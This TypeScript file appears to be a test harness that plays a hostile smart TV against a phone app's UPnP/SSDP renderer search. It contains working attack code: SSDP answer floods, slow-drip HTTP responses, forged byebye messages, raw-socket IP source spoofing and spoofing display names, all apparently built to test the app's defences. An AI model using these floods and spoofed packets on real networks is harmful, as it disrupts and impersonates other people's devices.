/**
 * A hostile TV of our own, run in its namespace: it attacks the phone's renderer search in one way, given as
 * its spec, and serves what its answers point at. Reports JSON lines on stdout: {ready}, {request, path} per
 * HTTP request, {open} with the most connections held open at once, {sent} per attack burst.
 *
 * Usage: node --import tsx hostile_tv.ts '<json HostileAttack>'
 */
import { execFileSync } from 'node:child_process';
import dgram from 'node:dgram';
import http from 'node:http';
import { networkInterfaces } from 'node:os';

export type HostileAttack =
  /** Answers a searcher's first M-SEARCH with `answers` answers, each a new USN and LOCATION. */
  | { kind: 'usn-flood'; answers: number; port: number }
  /** The same, each LOCATION a valid description whose friendlyName is `nameBytes` long. */
  | { kind: 'name-flood'; answers: number; nameBytes: number; port: number }
  /** The same, each LOCATION dripping its description one byte a second. */
  | { kind: 'drip-flood'; answers: number; port: number }
  /** Says ssdp:byebye for another device's USN every `everyMs`. */
  | { kind: 'byebye'; usn: string; everyMs: number }
  /** Announces a LOCATION while the datagram claims to come from `source` (a raw socket). */
  | { kind: 'forged'; source: string; location: string }
  /** Announces a LOCATION of its own that the phone must not fetch (a query, a user part). */
  | { kind: 'bad-location'; path: string; port: number }
  /** A valid renderer whose name carries controls and a right-to-left override. */
  | { kind: 'posing'; name: string; port: number };

const report = (line: Record<string, unknown>) => process.stdout.write(`${JSON.stringify(line)}\n`);
const attack = JSON.parse(process.argv[2] ?? '{}') as HostileAttack;
const host = (networkInterfaces().lan0 ?? []).find((a) => a.family === 'IPv4')?.address;
if (!host) throw new Error('no IPv4 address on lan0');

const avt =
  '<service><serviceType>urn:schemas-upnp-org:service:AVTransport:1</serviceType>' +
  '<serviceId>urn:upnp-org:serviceId:AVTransport</serviceId><controlURL>/ctl</controlURL></service>';
const description = (name: string, udn: string) =>
  '<?xml version="1.0"?><root xmlns="urn:schemas-upnp-org:device-1-0"><device>' +
  '<deviceType>urn:schemas-upnp-org:device:MediaRenderer:1</deviceType>' +
  `<friendlyName>${name}</friendlyName><UDN>${udn}</UDN><serviceList>${avt}</serviceList></device></root>`;

const answer = (location: string, usn: string) =>
  [
    'HTTP/1.1 200 OK',
    'CACHE-CONTROL: max-age=1800',
    'EXT:',
    `LOCATION: ${location}`,
    'ST: urn:schemas-upnp-org:device:MediaRenderer:1',
    `USN: ${usn}::urn:schemas-upnp-org:device:MediaRenderer:1`,
    '',
    '',
  ].join('\r\n');

const notify = (location: string, usn: string, nts: 'ssdp:alive' | 'ssdp:byebye') =>
  [
    'NOTIFY * HTTP/1.1',
    'HOST: 239.255.255.250:1900',
    'CACHE-CONTROL: max-age=1800',
    ...(nts === 'ssdp:alive' ? [`LOCATION: ${location}`] : []),
    'NT: urn:schemas-upnp-org:device:MediaRenderer:1',
    `NTS: ${nts}`,
    `USN: ${usn}::urn:schemas-upnp-org:device:MediaRenderer:1`,
    '',
    '',
  ].join('\r\n');

let open = 0;
let mostOpen = 0;
function serve(port: number): void {
  const bigName = attack.kind === 'name-flood' ? 'N'.repeat(attack.nameBytes) : '';
  http
    .createServer((req, res) => {
      const path = req.url ?? '';
      report({ request: attack.kind, path });
      open++;
      if (open > mostOpen) {
        mostOpen = open;
        report({ open: mostOpen });
      }
      res.on('close', () => open--);
      const n = /\/(\d+)\.xml/.exec(path)?.[1] ?? '0';
      if (attack.kind === 'drip-flood') {
        const text = description(`Drip ${n}`, `uuid:drip-${n}`);
        res.writeHead(200, { 'Content-Type': 'text/xml' });
        let i = 0;
        const timer = setInterval(() => (i < text.length ? res.write(text[i++]!) : res.end()), 1000);
        res.on('close', () => clearInterval(timer));
        return;
      }
      const name = attack.kind === 'posing' ? attack.name : attack.kind === 'name-flood' ? bigName : `Flood ${n}`;
      res.writeHead(200, { 'Content-Type': 'text/xml' }).end(description(name, `uuid:${attack.kind}-${n}`));
    })
    .listen(port, '0.0.0.0');
}

/** A UDP datagram with a source address of our choosing, sent through a raw socket by Python. */
function sendForged(source: string, payload: string): void {
  const script = `
import socket, struct, sys
src, dst, payload = sys.argv[1], sys.argv[2], sys.argv[3].encode('latin1')
udp = struct.pack('!HHHH', 1900, 1900, 8 + len(payload), 0) + payload
ip = struct.pack('!BBHHHBBH4s4s', 0x45, 0, 20 + len(udp), 0, 0, 2, 17, 0, socket.inet_aton(src), socket.inet_aton(dst))
s = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW)
s.sendto(ip + udp, (dst, 0))`;
  execFileSync('python3', ['-c', script, source, '239.255.255.250', payload]);
}

const socket = dgram.createSocket({ type: 'udp4', reuseAddr: true });
const answered = new Set<string>();

function flood(to: dgram.RemoteInfo, port: number, answers: number): void {
  const prefix = attack.kind === 'drip-flood' ? 'drip' : attack.kind === 'name-flood' ? 'big' : 'usn';
  for (let i = 0; i < answers; i++) {
    socket.send(answer(`http://${host}:${port}/${prefix}/${i}.xml`, `uuid:${prefix}-${i}`), to.port, to.address);
  }
  report({ sent: answers, to: `${to.address}:${to.port}` });
}

socket.on('message', (data, rinfo) => {
  if (!data.toString('latin1').startsWith('M-SEARCH')) return;
  const from = `${rinfo.address}:${rinfo.port}`;
  if (answered.has(from)) return;
  answered.add(from);
  switch (attack.kind) {
    case 'usn-flood':
    case 'name-flood':
    case 'drip-flood':
      flood(rinfo, attack.port, attack.answers);
      return;
    case 'bad-location':
      socket.send(answer(`http://${attack.path.replace('HOST', host)}`, 'uuid:bad-1'), rinfo.port, rinfo.address);
      return;
    case 'posing':
      socket.send(answer(`http://${host}:${attack.port}/1.xml`, 'uuid:posing-1'), rinfo.port, rinfo.address);
      return;
    default:
      return;
  }
});

socket.bind(1900, () => {
  socket.addMembership('239.255.255.250', host);
  socket.setMulticastInterface(host);
  if ('port' in attack) serve(attack.port);
  if (attack.kind === 'byebye') {
    setInterval(() => socket.send(notify('', attack.usn, 'ssdp:byebye'), 1900, '239.255.255.250'), attack.everyMs);
  }
  if (attack.kind === 'forged') {
    const send = () => sendForged(attack.source, notify(attack.location, 'uuid:forged-1', 'ssdp:alive'));
    send();
    setInterval(send, 500);
  }
  report({ ready: true, address: host });
});
